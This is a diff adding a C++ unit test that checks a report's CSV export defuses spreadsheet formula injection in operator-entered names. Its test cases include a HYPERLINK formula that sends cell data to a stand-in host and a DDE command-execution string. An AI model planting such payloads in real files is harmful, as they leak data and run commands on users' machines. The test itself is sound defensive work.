@@ -244,4 +244,52 @@ TEST_F(MeaReportTest, CsvRowsOfTheFullForm)
     EXPECT_EQ(Mea::CsvRow(quoted), QStringLiteral("\"Name\",\"Feld \"\"B\"\"\"\r\n"));
 }
 
+// An operator types a name on the keyboard, which has "+" and "-", or takes
+// it from an imported list: a name that a spreadsheet would run as a formula
+// goes to the CSV file as text, behind an apostrophe. Numbers and the
+// program's own texts stay as they are, negative and missing values too.
+TEST_F(MeaReportTest, CsvNameThatASpreadsheetWouldRunIsWrittenAsText)
+{
+    const struct
+    {
+        const char* name;
+        const char* csv;
+    } cases[] = {
+        {"=1+2", "'=1+2"},
+        {"+HYPERLINK(\"http://x.example/?\"&A1)", "'+HYPERLINK(\"http://x.example/?\"&A1)"},
+        {"-2+3+CMD|' /C CALC'!A0", "'-2+3+CMD|' /C CALC'!A0"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {" =1+2", "'=1+2"}, // the blank that would have defused it goes with the white space
+        {"\t=1+2", "'=1+2"},
+        {"\r\n+A1", "'+A1"},
+        {"-", "'-"},
+        {"-40 kV", "'-40 kV"},
+        {"-40", "-40"},
+        {"+3.5", "+3.5"},
+        {"-1,25", "-1,25"},
+        {"Feld 3 = B", "Feld 3 = B"},
+        {"'=1", "'=1"},
+        {"", ""},
+    };
+    for (const auto& c : cases) {
+        Mea m = SampleMea(1);
+        m.name = QString::fromUtf8(c.name);
+        m.inTemperature = Temperature(-5, 23);
+        VZ::List<Mea::Item> list;
+        m.ExportUTF8(list);
+        const ReportRows rows = Lines(list);
+        ASSERT_GE(rows.size(), 5u);
+        EXPECT_EQ(rows[1], std::string("x|Name|") + c.csv) << c.name;
+        EXPECT_EQ(rows[4], "x|Temperatur|-5°C") << c.name;
+    }
+    Mea empty;
+    empty.name = QStringLiteral("-A");
+    VZ::List<Mea::Item> list;
+    empty.ExportUTF8(list);
+    const ReportRows rows = Lines(list);
+    EXPECT_EQ(rows[1], "x|Name|'-A");
+    EXPECT_NE(std::find(rows.begin(), rows.end(), "x|Luftfeuchte|--- %"), rows.end());
+    EXPECT_NE(std::find(rows.begin(), rows.end(), "x|Gegen|----- bar"), rows.end());
+}
+
 } // namespace
